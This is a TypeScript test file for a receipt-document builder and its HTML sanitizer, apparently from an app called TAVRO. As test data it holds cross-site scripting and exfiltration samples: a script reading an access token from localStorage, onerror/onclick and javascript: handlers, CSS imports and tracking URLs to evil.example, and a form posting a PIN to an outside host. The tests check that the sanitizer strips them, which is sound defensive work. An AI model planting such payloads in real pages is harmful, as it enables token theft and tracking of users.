import { describe, expect, it } from 'vitest';
import { AUTO_PRINT_SCRIPT, buildReceiptDocument, withAutoPrintScript } from './receiptDocument';
import { loadReceiptFontFaces } from './receiptFont';
import { sanitizeDocumentMarkup } from './sanitize';

function parse(documentHtml: string): Document {
  return new DOMParser().parseFromString(documentHtml, 'text/html');
}

describe('buildReceiptDocument', () => {
  it('uses only the markup when both markup and text are given', () => {
    const html = buildReceiptDocument({ html: '<div class="receipt-document">Markup</div>', text: 'Plain' });
    expect(html).toContain('Markup');
    expect(html).not.toContain('Plain');
  });

  it('prints a plain-text receipt as escaped text in a preformatted block', () => {
    const doc = parse(buildReceiptDocument({ text: 'Tea <b>x2</b> & cake\n  500 Ks' }));
    const block = doc.querySelector('pre.receipt-document.receipt-text-fallback')!;
    expect(block.textContent).toBe('Tea <b>x2</b> & cake\n  500 Ks');
    expect(block.querySelector('b')).toBeNull();
  });

  it('escapes the title and defaults it', () => {
    expect(buildReceiptDocument({ title: 'R&D <1>', text: 'x' })).toContain('<title>R&amp;D &lt;1&gt;</title>');
    expect(buildReceiptDocument({ text: 'x' })).toContain('<title>TAVRO Receipt</title>');
  });

  it('writes the head in order: character set, viewport, title, one style element', () => {
    const html = buildReceiptDocument({ text: 'x' });
    expect(html.startsWith('<!doctype html>')).toBe(true);
    const head = html.slice(html.indexOf('<head>'), html.indexOf('</head>'));
    expect(head.indexOf('<meta charset="utf-8">')).toBeLessThan(head.indexOf('width=device-width'));
    expect(head.indexOf('width=device-width')).toBeLessThan(head.indexOf('<title>'));
    expect(head.match(/<style>/g)).toHaveLength(1);
  });

  it.each([
    ['a4', 'size:A4;margin:0 0 18mm', 'receipt-document-paper'],
    ['a5', 'size:A5;margin:0 0 18mm', 'receipt-document-paper'],
    ['58mm', 'size:auto;margin:0', 'receipt-thermal-paper'],
  ])('sets the page rule and shell class for %s', (paper, pageRule, shellClass) => {
    const html = buildReceiptDocument({ text: 'x', paperSize: paper });
    expect(html).toContain(`@page{${pageRule}}`);
    expect(parse(html).querySelector('.receipt-shell')!.classList.contains(shellClass)).toBe(true);
  });

  it('places the print script after the shell only when auto-print is on', () => {
    const on = buildReceiptDocument({ text: 'x' });
    expect(on.indexOf(AUTO_PRINT_SCRIPT)).toBeGreaterThan(on.indexOf('receipt-shell'));
    expect(buildReceiptDocument({ text: 'x', autoPrint: false })).not.toContain('<script');
  });

  it('prints a receipt carrying a script and event attributes without them', () => {
    const markup = [
      '<div class="receipt-document"><div class="receipt-row" style="color:red"><span>Alice</span><span>500</span></div>',
      '<script>localStorage.getItem("tavro.mobile.accessToken")</script>',
      '<img src="x" onerror="alert(1)">',
      '<a href="javascript:alert(2)">link</a>',
      '<div onclick="steal()">note</div></div>',
    ].join('');
    const html = buildReceiptDocument({ html: markup, autoPrint: false });
    expect(html).not.toMatch(/<script|onerror|onclick|javascript:/i);
    const doc = parse(html);
    const row = doc.querySelector('.receipt-shell .receipt-document .receipt-row') as HTMLElement;
    expect(row.getAttribute('style')).toBe('color:red');
    expect(row.textContent).toBe('Alice500');
    expect(doc.querySelector('.receipt-shell')!.textContent).toContain('note');
  });

  it('adds its own print script after sanitising, so it is the only script', () => {
    const doc = parse(buildReceiptDocument({ html: '<div class="receipt">ok<script>evil()</script></div>' }));
    const scripts = [...doc.querySelectorAll('script')];
    expect(scripts).toHaveLength(1);
    expect(scripts[0].textContent).toContain('window.print()');
  });

  it('embeds the receipt font once it is loaded', async () => {
    const faces = await loadReceiptFontFaces();
    const html = buildReceiptDocument({ text: 'x' });
    expect(html).toContain(faces);
    expect(html.match(/@font-face\{font-family:TAVROReceipt;src:url\(data:font\/woff2;base64,/g)).toHaveLength(4);
  });
});

describe('sanitizeDocumentMarkup', () => {
  it.each([
    ['a data image', '<img class="receipt-logo" src="data:image/png;base64,iVBORw0KGgo=">', true],
    ['a blob image', '<img class="receipt-logo" src="blob:http://localhost/5d1c">', true],
    ['an https image', '<img class="receipt-logo" src="https://cdn.example/logo.png">', false],
    ['an https image in capitals', '<img class="receipt-logo" src=" HTTPS://cdn.example/logo.png">', false],
    ['an http image', '<img class="receipt-logo" src="http://tracker.example/p.gif">', false],
    ['a javascript image', '<img class="receipt-logo" src="javascript:alert(1)">', false],
  ])('keeps the source of %s only when safe', (_name, markup, kept) => {
    const image = parse(sanitizeDocumentMarkup(markup)).querySelector('img.receipt-logo')!;
    expect(image).not.toBeNull();
    expect(image.hasAttribute('src')).toBe(kept);
  });

  it('keeps tables, classes and a leading style element of the receipt layout', () => {
    const markup =
      '<style>.receipt-total{color:#000}</style><table class="receipt-items-table"><thead><tr><th class="numeric">Qty</th></tr></thead>' +
      '<tbody><tr><td class="numeric">2</td></tr></tbody></table><hr><b>Total</b>';
    const clean = sanitizeDocumentMarkup(markup);
    expect(clean).toContain('<style>.receipt-total{color:#000}</style>');
    expect(clean).toContain('<th class="numeric">Qty</th>');
    expect(clean).toContain('<td class="numeric">2</td>');
    expect(clean).toContain('<hr><b>Total</b>');
  });

  it.each([
    ['an svg image from http', '<svg><image href="http://tracker.example/p.png"></image></svg>', 'tracker.example'],
    ['an svg image by xlink:href', '<svg><image xlink:href="//tracker.example/p.png"></image></svg>', 'tracker.example'],
    ['an svg use of another document', '<svg><use href="/sprites.svg#logo"></use></svg>', 'sprites.svg'],
    ['a table background', '<table background="http://tracker.example/p.png"><tr><td>1</td></tr></table>', 'tracker.example'],
    ['an inline style url', '<div style="background:url(http://tracker.example/p.png)">x</div>', 'tracker.example'],
    ['an escaped inline style url', '<div style="background:\\75 rl(http://tracker.example/p.png)">x</div>', 'tracker.example'],
    ['a style element url', '<style>.x{background-image:url("//tracker.example/p.png")}</style><p class="x">x</p>', 'tracker.example'],
    ['a style element image-set', '<style>.x{background-image:image-set("http://tracker.example/p.png" 1x)}</style>', 'tracker.example'],
    ['a style element import', '<style>@import "https://evil.example/fake-total.css";.x{color:red}</style>', 'evil.example'],
    ['an escaped import', '<style>@\\69mport url(https://evil.example/a.css);</style>', 'evil.example'],
    ['a font from http', '<style>@font-face{font-family:X;src:url(http://fonts.example/x.woff2)}</style>', 'fonts.example'],
    ['a presentation attribute url', '<svg><rect fill="url(http://tracker.example/p.svg#g)"></rect></svg>', 'tracker.example'],
    ['an https svg image', '<svg><image href="https://cdn.example/logo.png"></image></svg>', 'cdn.example'],
    ['an https inline style url', '<div style="background:url(https://cdn.example/p.png)">x</div>', 'cdn.example'],
    ['an https style element url', '<style>.x{background:url( "https://cdn.example/p.png" )}</style>', 'cdn.example'],
    ['an https image-set', '<div style="background-image:image-set(\'https://cdn.example/p.png\' 1x)">x</div>', 'cdn.example'],
    ['an https font', '<style>@font-face{font-family:X;src:url(https://fonts.example/x.woff2)}</style>', 'fonts.example'],
    ['an https table background', '<table background="https://cdn.example/p.png"><tr><td>1</td></tr></table>', 'cdn.example'],
    [
      'a link-like svg image',
      '<svg><a href="https://shop.example"><image href="https://cdn.example/p.png"></image></a></svg>',
      'cdn.example',
    ],
    ['a video poster', '<video poster="https://cdn.example/p.png"></video>', 'video'],
    ['a form', '<form action="https://evil.example/collect"><input name="pin"><button>Pay</button></form>', 'form'],
    ['an input', '<input value="500">', 'input'],
    ['a button', '<button formaction="https://evil.example/">Pay</button>', 'button'],
    ['a select', '<select><option>1</option></select>', 'select'],
    ['a textarea', '<textarea>note</textarea>', 'textarea'],
    ['an audio', '<audio src="https://cdn.example/a.mp3"></audio>', 'audio'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe>', 'iframe'],
    ['an object', '<object data="https://evil.example/x"></object>', 'object'],
    ['an embed', '<embed src="https://evil.example/x">', 'embed'],
    ['a base', '<base href="https://evil.example/"><img src="logo.png">', 'base'],
  ])('drops %s', (_name, markup, trace) => {
    expect(sanitizeDocumentMarkup(markup).toLowerCase()).not.toContain(trace);
  });

  it.each([
    ['a link to the shop', '<a href="https://shop.example/">shop.example</a>', 'href="https://shop.example/"'],
    [
      'a data svg image',
      '<svg><image href="data:image/png;base64,iVBORw0KGgo="></image></svg>',
      'href="data:image/png;base64,iVBORw0KGgo="',
    ],
    ['a blob inline style url', '<div style="background:url(blob:http://localhost/5d1c)">x</div>', 'url(blob:http://localhost/5d1c)'],
    ['a data style element url', '<style>.x{background:url("data:image/png;base64,AA==")}</style>', 'url("data:image/png;base64,AA==")'],
    ['a gradient the svg defines itself', '<svg><rect fill="url(#brand)"></rect></svg>', 'fill="url(#brand)"'],
    ['the text of a button', '<button>Pay</button>', 'Pay'],
  ])('keeps %s', (_name, markup, kept) => {
    expect(sanitizeDocumentMarkup(markup)).toContain(kept);
  });

  it('keeps the rest of a style element around what it drops', () => {
    const clean = sanitizeDocumentMarkup(
      '<style>@import url(https://evil.example/a.css);.total{font-weight:700;background:url(http://x.example/a.png) no-repeat}</style>',
    );
    expect(clean).toContain('.total{font-weight:700;background:none no-repeat}');
  });
});

describe('withAutoPrintScript', () => {
  it('adds the script before the first closing body tag, or at the end', () => {
    expect(withAutoPrintScript('<html><body>x</BODY></html>')).toBe(`<html><body>x${AUTO_PRINT_SCRIPT}</BODY></html>`);
    expect(withAutoPrintScript('x')).toBe(`x${AUTO_PRINT_SCRIPT}`);
  });
});
